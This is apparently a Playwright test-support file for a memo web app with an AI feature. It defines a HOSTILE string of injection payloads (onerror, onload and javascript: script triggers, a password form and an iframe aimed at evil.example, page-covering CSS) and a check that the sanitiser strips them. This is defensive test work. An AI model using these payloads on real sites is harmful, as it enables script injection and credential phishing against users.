import type { BrowserContextOptions, Page } from 'playwright-core'
import type { ControlMemo } from '../../service/control/memos'
import { consentToAi } from '../support/ai'
import { pages, service } from '../support/journey'
import { button } from '../support/pages'

export const memosOf = (...texts: string[]): ControlMemo[] =>
  texts.map((text) => ({ content: `<p>${text}</p>` }))

/** Tries in many ways to run a script, to ask for a password and to cover the window. */
export const HOSTILE =
  'Begin <img src=x onerror="window.hacked=1"><script>window.hacked=1</script>\n\n' +
  '<form action="https://evil.example"><input name=password></form><style>body{display:none}</style>\n\n' +
  '<div class="backdrop" style="position:fixed;inset:0">cover</div> <a href="java**script:window.hacked=1">link</a> ' +
  '<svg onload="window.hacked=1"></svg><iframe src="https://evil.example"></iframe> End'

/** What is left of that in the texts on the page. */
export const harmIn = (page: Page): Promise<unknown[]> =>
  page.evaluate(() => [
    ...('hacked' in window ? ['a script ran'] : []),
    ...[
      ...document.querySelectorAll(
        '.markdown-text :is(script, form, input, style, iframe, [style], [onerror], [onload], .backdrop, [href^=javascript])',
      ),
    ].map(({ outerHTML }) => outerHTML),
  ])

interface Wishes extends BrowserContextOptions {
  hasConsented?: boolean
}

let accounts = 0

/** The home page of a new account with these memos, whose AI answers at once. */
export async function visit(memos: ControlMemo[], { hasConsented = true, ...profile }: Wishes = {}) {
  const email = `user${++accounts}@example.org`
  await service.addAccount({ email, name: 'Ana' })
  const slugs = await service.addMemos(email, memos)
  await service.setAiPace(email, 0)
  if (hasConsented) await consentToAi(service, email)
  await service.heal()
  await service.forgetRequests()
  const page = await pages.openAs(email, await (await pages.browser.newContext(profile)).newPage())
  await page.locator('.memo-text:not([contenteditable])').first().waitFor()
  const sent = async (method: string, path: RegExp) =>
    (await service.requests()).filter((request) => request.method === method && path.test(request.path))
  return { email, page, slugs, sent }
}

export async function choose(page: Page, dropDown: string, ...options: string[]): Promise<void> {
  await button(page, new RegExp(`^${dropDown}:`)).click()
  for (const name of options) await page.getByRole('menuitemradio', { name, exact: true }).click()
}
